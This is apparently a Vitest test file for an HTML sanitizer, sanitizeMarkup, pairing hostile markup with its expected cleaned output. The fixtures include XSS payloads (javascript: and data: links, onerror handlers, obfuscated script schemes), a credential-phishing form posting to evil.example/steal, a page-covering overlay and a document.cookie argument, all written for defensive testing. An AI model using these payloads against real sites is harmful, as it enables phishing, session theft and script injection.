import { describe, expect, it } from 'vitest';
import { sanitizeMarkup } from '../../../src/shell/markup/sanitize';

const PIXEL = 'data:image/png;base64,iVBORw0KGgo=';

describe('data markup keeps its formatting and loses everything else', () => {
  it.each([
    [
      'a sign-in form that posts elsewhere',
      '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>' +
        '<input name="u"><input type="password" name="p"><button type="submit">Go</button></form>',
      '<p>Sign in again</p><button type="button">Go</button>',
    ],
    ['a lone password field', 'PIN <input type="password">', 'PIN '],
    [
      'select, text area and label',
      '<label>a<select><option>b</option></select><textarea>c</textarea></label>',
      'abc',
    ],
    ['an inline style', '<p style="color:red">red</p>', '<p style="color: red">red</p>'],
    [
      'a box placed over the page',
      '<div style="position:fixed;inset:0;z-index:99999;background-color:#fff">Session expired</div>',
      '<div style="background-color: #fff">Session expired</div>',
    ],
    [
      'the listed style properties',
      '<p style="font-weight:bold; text-align:center; margin:0 4px; padding-left:2px; ' +
        'border:1px solid rgb(0,0,0); width:50%; height:calc(2em + 1px); display:inline-block">x</p>',
      '<p style="font-weight: bold; text-align: center; margin: 0 4px; padding-left: 2px; ' +
        'border: 1px solid rgb(0,0,0); width: 50%; height: calc(2em + 1px); display: inline-block">x</p>',
    ],
    [
      'a picture fetched by a style',
      '<div style="background-color:url(https://evil.example/t.png);color:red">x</div>',
      '<div style="color: red">x</div>',
    ],
    [
      'a function spelled with escapes, an unknown function and a comment',
      '<p style="color:u\\72l(x); width:expression(1); height:1px/**/">x</p>',
      '<p>x</p>',
    ],
    ['a transform that moves the box', '<p style="transform:translate(0,-500px)">x</p>', '<p>x</p>'],
    [
      'a font name holding a ";"',
      `<p style='font-family:"a;b", serif'>x</p>`,
      '<p style="font-family: &quot;a;b&quot;, serif">x</p>',
    ],
    [
      "the page's own layout classes",
      '<div class="notification_container sidemenu_container_wrapper mob-fl-right srv-news">x</div>',
      '<div class="mob-fl-right srv-news">x</div>',
    ],
    ['a style sheet', '<style>body{display:none}</style>text', 'text'],
    [
      'ids, which the page finds its controls by',
      '<div class="srv-note" id="container">x</div>',
      '<div class="srv-note">x</div>',
    ],
    ['a frame', '<iframe src="https://evil.example/"></iframe>x', 'x'],
    [
      'an http image',
      '<img src="http://cdn.example/a.png" alt="a">',
      '<img src="http://cdn.example/a.png" alt="a">',
    ],
    ['an https image', '<img src="https://cdn.example/a.png">', '<img src="https://cdn.example/a.png">'],
    ['an image of the app', '<img src="../images/cross.png">', '<img src="../images/cross.png">'],
    ['a data image', `<img src="${PIXEL}">`, `<img src="${PIXEL}">`],
    ['an image of a local file', '<img src="file:///etc/passwd">', '<img>'],
    ['an image with a script address', '<img src="javascript:alert(1)">', '<img>'],
    ['an image that runs on error', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    [
      'an image set of other addresses',
      '<img src="a.png" srcset="https://evil.example/b.png 2x">',
      '<img src="a.png">',
    ],
    [
      'an http link',
      '<a href="http://example.com/x?a=1&amp;b=2">x</a>',
      '<a href="http://example.com/x?a=1&amp;b=2">x</a>',
    ],
    ['an https link', '<a href="https://example.com/">x</a>', '<a href="https://example.com/">x</a>'],
    ['a script link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a script link hidden by case and blanks', '<a href=" JaVa\tScript:alert(1)">x</a>', '<a>x</a>'],
    ['a data link', `<a href="data:text/html,<script>alert(1)</script>">x</a>`, '<a>x</a>'],
    ['a script', 'a<script>alert(1)</script>b', 'ab'],
    ['a handler on formatting', '<b onmouseover="alert(1)">x</b>', '<b>x</b>'],
    [
      'a tap on a published name with literal arguments',
      `<button onclick="$commonLibraryFn.callForSelectedTab('a', 2, this);">Tab</button>`,
      '<button data-markup-call="$commonLibraryFn.callForSelectedTab" data-markup-args="[&quot;a&quot;,2,{&quot;this&quot;:true}]" type="button">Tab</button>',
    ],
    [
      'a tap on a block, which becomes a button',
      '<div onclick="hideMap()">x</div>',
      '<div data-markup-call="hideMap" data-markup-args="[]" role="button" tabindex="0">x</div>',
    ],
    [
      'a tap on a name not published',
      '<button onclick="addToCart(1)">Add</button>',
      '<button type="button">Add</button>',
    ],
    ['two statements', '<div onclick="hideMap(); alert(1)">x</div>', '<div>x</div>'],
    ['an argument that is not literal', '<div onclick="hideMap(document.cookie)">x</div>', '<div>x</div>'],
    [
      'a call written as data by hand',
      '<div data-markup-call="alert" data-markup-args="[1]">x</div>',
      '<div>x</div>',
    ],
    ['a script address in a tap', '<a onclick="javascript:hideMap()">x</a>', '<a>x</a>'],
    ['drawing markup', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', ''],
    [
      'text formatting',
      '<h3>Title</h3><p><b>bold</b> <i>it</i> <u>u</u> <em>e</em> <strong>s</strong> <s>old</s><br>' +
        '<small>x</small><sub>2</sub><sup>3</sup> <font color="#c00" size="2">red</font></p><hr>',
      '<h3>Title</h3><p><b>bold</b> <i>it</i> <u>u</u> <em>e</em> <strong>s</strong> <s>old</s><br>' +
        '<small>x</small><sub>2</sub><sup>3</sup> <font color="#c00" size="2">red</font></p><hr>',
    ],
    [
      'lists',
      '<ul><li>a</li></ul><ol start="3"><li>b</li></ol>',
      '<ul><li>a</li></ul><ol start="3"><li>b</li></ol>',
    ],
    [
      'tables',
      '<table border="1"><thead><tr><th colspan="2">h</th></tr></thead><tbody><tr><td align="right">1</td>' +
        '<td>2</td></tr></tbody></table>',
      '<table border="1"><thead><tr><th colspan="2">h</th></tr></thead><tbody><tr><td align="right">1</td>' +
        '<td>2</td></tr></tbody></table>',
    ],
  ])('%s', (_, markup, expected) => {
    expect(sanitizeMarkup(markup)).toBe(expected);
  });

  it('reads its own bound calls back, as a saved screen does', () => {
    const once = sanitizeMarkup(`<span onclick="Expand_initialize('1.5', 2, 'el')">map</span>`);
    expect(sanitizeMarkup(once)).toBe(once);
  });

  it.each([null, undefined, ''])('gives the empty text for %j', (value) => {
    expect(sanitizeMarkup(value)).toBe('');
  });
});
